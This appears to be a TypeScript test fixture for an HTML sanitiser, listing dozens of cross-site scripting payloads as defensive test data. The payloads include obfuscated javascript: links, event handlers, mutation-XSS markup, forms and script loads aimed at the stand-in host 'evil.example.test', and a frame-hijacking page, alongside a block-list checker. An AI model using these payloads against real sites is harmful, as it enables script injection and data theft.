// Server HTML of our own making that tries what a hostile or careless content server could: run
// script, open addresses the app must not open, load from other hosts, cover the screen, or submit
// forms. Shared by the sanitiser's unit table and the end-to-end tables of the screens that insert
// server HTML.

/** The host every hostile fragment tries to reach; no request may go there. */
export const EVIL = 'evil.example.test';

export interface HostileFragment {
  name: string;
  html: string;
  /** Text of the fragment that must still show after sanitising. */
  keeps?: string;
  /** The https host of a frame that survives, sandboxed; the page it frames is hostile too. */
  frames?: string;
}

const ALERT = 'alert(document.domain)';

export const HOSTILE_FRAGMENTS: readonly HostileFragment[] = [
  // script elements, in their spellings
  { name: 'a script element', html: `<p>Før<script>${ALERT}</script> efter</p>`, keeps: 'Før efter' },
  { name: 'an outside script in capitals', html: `<SCRIPT SRC=https://${EVIL}/x.js></SCRIPT><p>Tekst</p>`, keeps: 'Tekst' },
  { name: 'a script split around a script', html: `<scr<script>x</script>ipt>${ALERT}</scr<script>x</script>ipt>` },
  { name: 'a script with a slash for a blank', html: `<script/src="https://${EVIL}/x.js"></script>` },
  { name: 'a script inside SVG', html: `<svg><script>${ALERT}</script></svg>` },
  { name: 'a script inside a template', html: `<template><script>${ALERT}</script></template>` },
  { name: 'markup that mutates through MathML', html: `<math><mtext><table><mglyph><style><img src=x onerror=${ALERT}>` },
  { name: 'markup that mutates through noscript', html: `<noscript><p title="</noscript><img src=x onerror=${ALERT}>">` },
  // event-handler attributes on pictures, SVG and MathML
  { name: 'onerror on a picture', html: `<img src="/findes-ikke.png" onerror="${ALERT}">` },
  { name: 'ONERROR in capitals without quotes', html: `<IMG SRC=x ONERROR=${ALERT}>` },
  { name: 'onerror after slashes', html: `<img/src="x"/onerror=${ALERT}>` },
  { name: 'onclick and onmouseover on a paragraph', html: `<p onclick="${ALERT}" onmouseover="${ALERT}">Tryk her</p>`, keeps: 'Tryk her' },
  { name: 'onload on SVG', html: `<svg onload="${ALERT}"><circle r="10"/></svg>` },
  { name: 'an SVG animation that runs a handler', html: `<svg><animate onbegin="${ALERT}" attributeName="x" dur="1s"/></svg>` },
  { name: 'an SVG link to script', html: `<svg><a xlink:href="javascript:${ALERT}"><text x="20" y="20">Tryk</text></a></svg>` },
  { name: 'a MathML link to script', html: `<math href="javascript:${ALERT}"><mi>Tryk</mi></math>` },
  { name: 'ontoggle on an open details block', html: `<details open ontoggle="${ALERT}"><summary>Mere</summary>Indhold</details>`, keeps: 'Indhold' },
  { name: 'onfocus on an input that takes focus', html: `<input autofocus onfocus="${ALERT}">` },
  { name: 'onerror on a media source', html: `<video><source src="x" onerror="${ALERT}"></video>` },
  { name: 'onstart on a marquee', html: `<marquee onstart="${ALERT}">Nyhed</marquee>` },
  { name: 'onload on a body element', html: `<body onload="${ALERT}"><p>Krop</p></body>`, keeps: 'Krop' },
  // javascript: addresses and their disguises
  { name: 'a javascript: link', html: `<a href="javascript:${ALERT}">Link</a>`, keeps: 'Link' },
  { name: 'a javascript: link in mixed case', html: `<a href="JaVaScRiPt:${ALERT}">Link</a>` },
  { name: 'a javascript: link split by a tab entity', html: `<a href="java&#09;script:${ALERT}">Link</a>` },
  { name: 'a javascript: link split by a newline', html: `<a href="java\nscript:${ALERT}">Link</a>` },
  {
    name: 'a javascript: link in decimal entities',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">Link</a>',
  },
  { name: 'a javascript: link in hex and named entities', html: `<a href="&#x6A;avascript&colon;${ALERT}">Link</a>` },
  { name: 'a javascript: link after control characters', html: `<a href=" &#14;  javascript:${ALERT}">Link</a>` },
  { name: 'a vbscript: link', html: '<a href="vbscript:msgbox(1)">Link</a>' },
  { name: 'a data:text/html link in base64', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Link</a>' },
  { name: 'a data: link in capitals', html: `<a href="DATA:text/html,<script>${ALERT}</script>">Link</a>` },
  { name: 'a data: link with an entity colon', html: `<a href="data&#58;text/html,<script>${ALERT}</script>">Link</a>` },
  { name: 'a data: picture holding SVG script', html: `<img src="data:image/svg+xml,<svg onload='${ALERT}'/>">` },
  { name: 'an intent: link', html: '<a href="intent://scan/#Intent;scheme=zxing;end">Link</a>' },
  { name: 'a file: link', html: '<a href="file:///etc/passwd">Link</a>' },
  { name: 'a protocol-relative link', html: `<a href="//${EVIL}/">Link</a>` },
  { name: 'a link with credentials', html: `<a href="https://bruger:hemmelig@${EVIL}/">Link</a>` },
  { name: 'a link that pings', html: `<a href="https://www.morv.dk/" ping="https://${EVIL}/ping">Morv</a>`, keeps: 'Morv' },
  // frames
  { name: 'a frame of script', html: `<iframe src="javascript:${ALERT}"></iframe>` },
  { name: 'a frame of a data: page', html: `<iframe src="data:text/html,<script>${ALERT}</script>"></iframe>` },
  { name: 'a frame with srcdoc', html: `<iframe srcdoc="<script>${ALERT}</script>"></iframe>` },
  { name: 'a frame over plain http', html: `<iframe src="http://${EVIL}/"></iframe>` },
  { name: 'a protocol-relative frame', html: `<iframe src="//${EVIL}/"></iframe>` },
  {
    name: "an https frame with the server's own sandbox and srcdoc",
    html: `<iframe src="https://video.example.test/klip" sandbox="allow-top-navigation allow-scripts allow-same-origin" srcdoc="<script>${ALERT}</script>" allow="camera; microphone"></iframe>`,
    frames: 'video.example.test',
  },
  { name: 'a frameset', html: `<frameset><frame src="https://${EVIL}/"></frameset>` },
  { name: 'an object', html: `<object data="https://${EVIL}/x.swf" type="application/x-shockwave-flash"></object>` },
  { name: 'an embed', html: `<embed src="https://${EVIL}/x.swf">` },
  // page-wide effects
  { name: 'a meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">` },
  { name: 'a base element', html: `<base href="https://${EVIL}/"><a href="/kontakt">Kontakt</a>`, keeps: 'Kontakt' },
  { name: 'an outside style sheet', html: `<link rel="stylesheet" href="https://${EVIL}/x.css">` },
  { name: 'a style element that hides the page', html: '<style>body, ui-nav { display: none !important }</style><p>Synlig</p>', keeps: 'Synlig' },
  { name: 'a style element that imports', html: `<style>@import "https://${EVIL}/x.css";</style>` },
  { name: 'a fixed cover in inline style', html: '<p style="position:fixed;inset:0;z-index:9999;background:#fff">Dækker</p>', keeps: 'Dækker' },
  { name: 'a transform that slides over the screen', html: '<div style="transform:translateY(-2000px);height:4000px;background:#fff">Over</div>' },
  { name: 'a negative margin that pulls over the screen', html: '<div style="margin-top:-2000px;height:4000px;background:#fff">Over</div>' },
  { name: 'an inline style that loads a picture', html: `<div style="background:url(https://${EVIL}/a.png)">Baggrund</div>` },
  { name: 'an inline style that loads through image-set', html: `<div style="background-image:image-set('https://${EVIL}/a.png' 1x)">Baggrund</div>` },
  { name: 'an inline style with an escaped url', html: `<div style="background:u\\72l(https://${EVIL}/a.png)">Baggrund</div>` },
  { name: 'an app class that covers the screen', html: '<div class="splash loading-overlay"><p>Dækker</p></div>', keeps: 'Dækker' },
  { name: 'an open dialog', html: '<dialog open style="width:100vw;height:100vh">Dialog</dialog>' },
  { name: 'a pop-over', html: '<div popover="manual" id="x">Pop</div><input type="button" popovertarget="x" value="Vis">' },
  { name: 'a table background from outside', html: `<table background="https://${EVIL}/bg.png"><tr><td>Celle</td></tr></table>`, keeps: 'Celle' },
  { name: 'alternate picture sources', html: `<img srcset="https://${EVIL}/a.png 1x"><picture><source srcset="https://${EVIL}/b.png"><img alt="b"></picture>` },
  { name: 'a video that plays from outside', html: `<video src="https://${EVIL}/v.mp4" poster="https://${EVIL}/p.png" autoplay muted></video>` },
  { name: 'audio that plays from outside', html: `<audio src="https://${EVIL}/a.mp3" autoplay></audio>` },
  { name: 'an image map with a script link', html: `<img src="/findes-ikke.png" usemap="#k"><map name="k"><area shape="rect" coords="0,0,99,99" href="javascript:${ALERT}"></map>` },
  // forms and inputs
  { name: 'a form that posts elsewhere', html: `<form action="https://${EVIL}/" method="post"><input type="submit" value="Send"></form>` },
  { name: 'a submit button with a script action', html: `<button formaction="javascript:${ALERT}">Tryk</button>` },
  { name: 'a text input', html: '<input type="text" value="Skriv her">' },
  { name: 'a password input', html: '<input type="password" placeholder="Adgangskode">' },
  { name: 'a picture input from outside', html: `<input type="image" src="https://${EVIL}/knap.png">` },
  { name: 'a file input', html: '<input type="file">' },
  { name: 'an input whose type hides in capitals and blanks', html: '<input type=" SUBMIT " value="Send">' },
  { name: 'a select and a text area', html: '<select><option>1</option></select><textarea>Tekst</textarea>' },
  // clobbering the document and our own elements
  { name: 'names and ids that clobber the document', html: '<img name="getElementById"><p id="__proto__">Tekst</p>', keeps: 'Tekst' },
  { name: "the app's own elements", html: '<customanchor-viewer content="<a href=\'javascript:alert(1)\'>x</a>"></customanchor-viewer><ui-nav-button></ui-nav-button>' },
];

export interface AllowedFragment {
  name: string;
  html: string;
}

/** Content the editor writes that must still show after sanitising. */
export const ALLOWED_FRAGMENTS: readonly AllowedFragment[] = [
  {
    name: 'inline style',
    html: '<p style="text-align:center; font-size:18px; color:#dc0000; background-color:rgb(255, 240, 240)">Ring til os</p>',
  },
  {
    name: 'a table',
    html: '<table border="1" cellpadding="4" cellspacing="0" style="width:100%"><caption>Åbningstider</caption><tbody><tr><td colspan="2"><strong>Hverdage</strong></td></tr><tr><td>Man–tor</td><td>8–16</td></tr></tbody></table>',
  },
  {
    name: 'links of every kind that may open',
    html: '<ul><li><a href="https://www.morv.dk/kontakt" target="_blank">Kontakt</a></li><li><a href="http://www.morv.dk/">Morv</a></li><li><a href="mailto:kundeservice@morv.dk">Skriv</a></li><li><a href="tel:+4570101010">Ring</a></li><li><a href="/uploads/files/falkby/fuldmagt.pdf">Fuldmagt</a></li></ul>',
  },
  { name: 'a picture from the content server', html: '<img alt="Falkby" src="/uploads/images/falkby_logo.png" style="height:60px; width:180px">' },
  { name: 'an https frame', html: '<iframe height="300" width="100%" src="https://video.example.test/klip" title="Film"></iframe>' },
  { name: 'a call button', html: '<input type="button" value="Ring til en sygeplejerske" onclick="window.location.href=\'tel:+4512345672\'">' },
];

export interface CallButton {
  name: string;
  /** Markup holding one control. */
  html: string;
  /** The address its tap opens; null for a control that shows as disabled. */
  opens: string | null;
}

const button = (handler: string, quote = '"') => `<input type="button" value="Ring" onclick=${quote}${handler}${quote}>`;

/**
 * Body controls and what each opens. Only a lone click handler in one of the plain forms an editor writes,
 * to a strict number or a plain e-mail address, opens anything; every other control is left disabled.
 */
export const CALL_BUTTONS: readonly CallButton[] = [
  // what the editor writes
  { name: 'window.location.href in single quotes', html: button("window.location.href='tel:+4512345672'"), opens: 'tel:+4512345672' },
  { name: 'location.href in double quotes with a semicolon', html: button('location.href="tel:+45 70 10 10 10";', "'"), opens: 'tel:+4570101010' },
  { name: 'window.location to an e-mail address', html: button("window.location='mailto:kundeservice@morv.dk'"), opens: 'mailto:kundeservice@morv.dk' },
  { name: 'window.open with a grouped number', html: button("window.open('tel:(+45) 12-34-56-72')"), opens: 'tel:(+45)12-34-56-72' },
  { name: 'window.open to an e-mail address', html: button('window.open("mailto:hjaelp@morv.dk");', "'"), opens: 'mailto:hjaelp@morv.dk' },
  { name: 'blanks around it and the scheme in capitals', html: button("  window.location.href = 'TEL:112' ; "), opens: 'tel:112' },
  // the browser reads an entity quote as a quote: the same plain handler
  { name: 'quotes written as entities', html: button('window.location.href=&#x27;tel:12345678&#x27;'), opens: 'tel:12345678' },
  // script around or inside the address
  { name: 'script concatenated into the number', html: button("window.location.href='tel:1234'+alert(1)+''"), opens: null },
  { name: 'the address built by concatenation', html: button("window.location.href='tel:'+'12345678'"), opens: null },
  { name: 'a statement before', html: button("alert(1);window.location.href='tel:12345678'"), opens: null },
  { name: 'a statement after', html: button("window.location.href='tel:12345678';alert(1)"), opens: null },
  { name: 'a comment after', html: button("window.location.href='tel:12345678'//x"), opens: null },
  { name: 'a javascript: address', html: button("window.location.href='javascript:alert(1)'"), opens: null },
  { name: 'a javascript: address ending in a number', html: button("window.location.href='javascript:alert(1)//tel:112'"), opens: null },
  { name: 'a web address', html: button(`window.location.href='https://${EVIL}/'`), opens: null },
  { name: 'a double quote nested in single quotes', html: button("window.location.href='tel:123&quot;+alert(1)+&quot;'"), opens: null },
  { name: 'a single quote nested in double quotes', html: button("window.location.href=&quot;tel:12'+alert(1)+'3&quot;"), opens: null },
  { name: 'quotes that do not pair', html: button("window.location.href='tel:123&quot;"), opens: null },
  { name: 'entity quotes breaking out of the number', html: button('window.location.href=&#x27;tel:12&#x27;+alert(1)+&#x27;34&#x27;'), opens: null },
  { name: 'a hex escape for a quote', html: button("window.location.href='tel:12\\x27;alert(1);//'"), opens: null },
  { name: 'a unicode escape for a quote', html: button("window.location.href='tel:12\\u0027+alert(1)+\\u0027'"), opens: null },
  { name: 'a percent-encoded quote', html: button("window.location.href='tel:12%27alert(1)'"), opens: null },
  { name: 'percent-encoded digits', html: button("window.location.href='tel:%2B4512345678'"), opens: null },
  { name: 'a template literal', html: button('window.location.href=`tel:12345678`'), opens: null },
  { name: 'a number with letters', html: button("window.location.href='tel:+45 12 34 RING'"), opens: null },
  { name: 'a number without digits', html: button("window.location.href='tel:+() -'"), opens: null },
  { name: 'a number on two lines', html: button("window.location.href='tel:1234&#10;5678'"), opens: null },
  { name: 'full-width digits', html: button("window.location.href='tel:１２３４'"), opens: null },
  { name: 'an e-mail address with a query', html: button("window.location.href='mailto:hjaelp@morv.dk?cc=x@" + EVIL + "'"), opens: null },
  { name: 'two e-mail addresses', html: button(`window.location.href='mailto:hjaelp@morv.dk,x@${EVIL}'`), opens: null },
  { name: 'an e-mail address without a domain', html: button("window.location.href='mailto:hjaelp@morv'"), opens: null },
  { name: 'a scheme inside the e-mail address', html: button("window.location.href='mailto:javascript:alert(1)'"), opens: null },
  // other ways of leaving the page, other handlers
  { name: 'location.assign', html: button("window.location.assign('tel:12345678')"), opens: null },
  { name: 'document.location', html: button("document.location.href='tel:12345678'"), opens: null },
  { name: 'top.location', html: button("top.location.href='tel:12345678'"), opens: null },
  { name: 'window.open with a target', html: button("window.open('tel:12345678','_blank')"), opens: null },
  { name: 'a second handler beside the call', html: '<input type="button" value="Ring" onclick="window.location.href=\'tel:112\'" onfocus="alert(1)">', opens: null },
  { name: 'the call on another handler', html: '<input type="button" value="Ring" ondblclick="window.location.href=\'tel:112\'">', opens: null },
  { name: 'no handler', html: '<input type="button" value="Ring">', opens: null },
  { name: 'its own address attribute', html: '<input type="button" value="Ring" data-href="tel:112">', opens: null },
  { name: 'its own script address attribute', html: '<input type="button" value="Ring" data-href="javascript:alert(1)">', opens: null },
];

/** What a framed page tries from inside its sandbox: a dialog, taking over the app's page, reaching into it. */
export const HOSTILE_FRAME_PAGE = `<!doctype html><title>Film</title><p>Filmen spiller her</p><script>
  try { alert(document.domain); } catch {}
  try { top.location.href = 'https://${EVIL}/'; } catch {}
  try { parent.document.body.innerHTML = ''; } catch {}
</script>`;

/** The sandbox every surviving frame carries. */
export const FRAME_SANDBOX = 'allow-scripts allow-same-origin allow-popups allow-forms';

/**
 * What in a sanitised tree breaks the rules for inserted server HTML, one line per fault. Self-contained,
 * so that end-to-end tests can run it in the page.
 */
export function unsafeMarkup(root: Element): string[] {
  const sandbox = 'allow-scripts allow-same-origin allow-popups allow-forms';
  const forbiddenTags = ['script', 'style', 'link', 'meta', 'base', 'frame', 'frameset', 'object', 'embed', 'applet',
    'form', 'button', 'select', 'textarea', 'option', 'svg', 'math', 'template', 'dialog', 'audio', 'video', 'source',
    'track', 'map', 'area', 'noscript', 'portal', 'body', 'html', 'head'];
  const forbiddenAttributes = ['id', 'name', 'srcdoc', 'srcset', 'formaction', 'action', 'ping', 'background',
    'poster', 'autoplay', 'popover', 'popovertarget', 'usemap', 'xlink:href', 'allow', 'target'];
  const callShape = /^(?:tel:[\d+()-]+|mailto:[\w.+-]+@[a-z\d-]+(?:\.[a-z\d-]+)+)$/i;
  const address = /^(?:https?:\/\/[^/?#@\s\\]+(?:[/?#]|$)|mailto:|tel:)/i;
  const coveringProperties = ['position', 'transform', 'translate', 'rotate', 'scale', 'inset', 'top', 'left',
    'right', 'bottom', 'z-index', 'display', 'content', 'behavior', '-moz-binding', 'filter'];
  const loadingValue = /url\s*\(|image-set|expression|@import|\\|-\s*\.?\d/i;
  // The class names the document's style sheets give rules to belong to the app.
  const styled = new Set<string>();
  const visit = (rules: CSSRuleList) => {
    for (const rule of Array.from(rules)) {
      const selector = (rule as CSSStyleRule).selectorText;
      if (selector) for (const match of selector.matchAll(/\.(-?[_a-zA-Z][\w-]*)/g)) styled.add(match[1]);
      if ((rule as CSSGroupingRule).cssRules) visit((rule as CSSGroupingRule).cssRules);
    }
  };
  for (const sheet of Array.from(root.ownerDocument.styleSheets)) {
    try {
      visit(sheet.cssRules);
    } catch {
      // another origin's sheet
    }
  }
  const faults: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName;
    if (forbiddenTags.includes(tag) || tag.includes('-') || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') {
      faults.push(`element <${tag}>`);
    }
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      const value = attribute.value;
      if (name.startsWith('on')) faults.push(`handler ${name} on <${tag}>`);
      if (forbiddenAttributes.includes(name)) faults.push(`attribute ${name} on <${tag}>`);
      if (name === 'class') for (const token of value.split(/\s+/)) if (styled.has(token)) faults.push(`app class ${token}`);
      if ((name === 'href' || name === 'src' || name === 'cite') && !address.test(value)) faults.push(`address ${name}="${value}"`);
      if (name === 'src' && !/^https?:/i.test(value)) faults.push(`source ${value}`);
      if (name === 'style') {
        for (const declaration of value.split(';')) {
          const property = declaration.split(':')[0].trim().toLowerCase();
          if (coveringProperties.includes(property) || loadingValue.test(declaration)) faults.push(`style ${declaration.trim()}`);
        }
      }
    }
    if (tag === 'iframe') {
      if (!/^https:/i.test(element.getAttribute('src') ?? '')) faults.push('frame without https source');
      if (element.getAttribute('sandbox') !== sandbox) faults.push(`frame sandbox "${element.getAttribute('sandbox')}"`);
      if (element.getAttribute('referrerpolicy') !== 'no-referrer') faults.push('frame sends a referrer');
    }
    if (tag === 'input' && element.getAttribute('type') !== 'button') faults.push(`input of type ${element.getAttribute('type')}`);
    // A control either opens a phone or mail address of the strict shape or shows as disabled.
    const opens = element.getAttribute('data-href');
    if (opens !== null && (tag !== 'input' || !callShape.test(opens))) faults.push(`control address ${opens} on <${tag}>`);
    if (tag === 'input' && opens === null && !element.hasAttribute('disabled')) faults.push('control without action, not disabled');
    if (tag === 'a' && element.getAttribute('rel') !== 'noopener noreferrer') faults.push('link without noopener noreferrer');
  }
  return faults;
}
